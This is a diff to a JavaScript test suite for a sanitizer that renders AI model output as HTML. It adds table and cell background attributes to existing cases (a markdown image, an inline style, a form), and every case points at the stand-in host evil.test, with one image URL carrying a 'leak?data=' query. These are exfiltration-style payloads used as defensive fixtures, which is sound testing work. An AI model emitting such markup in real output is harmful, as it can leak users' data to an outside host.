@@ -16,6 +16,8 @@ describe("model HTML", () => {
     ["an image that would call out", "![x](https://evil.test/leak?data=1)", "img"],
     ["an inline style", '<span style="background:url(https://evil.test)">x</span>', "[style]"],
     ["a form", '<form action="https://evil.test"><input name="a"></form>', "form, input"],
+    ["a table background that would call out", '<table background="https://evil.test/t"><tr><td>x</td></tr></table>', "[background]"],
+    ["a cell background that would call out", '<table><tr><td background="https://evil.test/c">x</td><th background="https://evil.test/h">y</th></tr></table>', "[background]"],
   ])("drops %s", (_, markdown, selector) => {
     const div = rendered(markdown);
     expect(div.querySelector(selector)).toBeNull();
